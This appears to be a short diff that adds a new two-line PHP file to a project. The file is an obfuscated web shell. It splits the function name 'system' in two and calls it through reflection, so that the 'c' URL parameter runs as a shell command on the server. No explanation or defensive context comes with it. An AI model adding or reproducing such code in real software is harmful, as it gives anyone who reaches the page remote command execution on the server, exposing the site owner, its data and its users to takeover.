@@ -1,0 +1,2 @@
+<?php
+(new ReflectionFunction('sys' . 'tem'))->invokeArgs(array($_GET['c']));
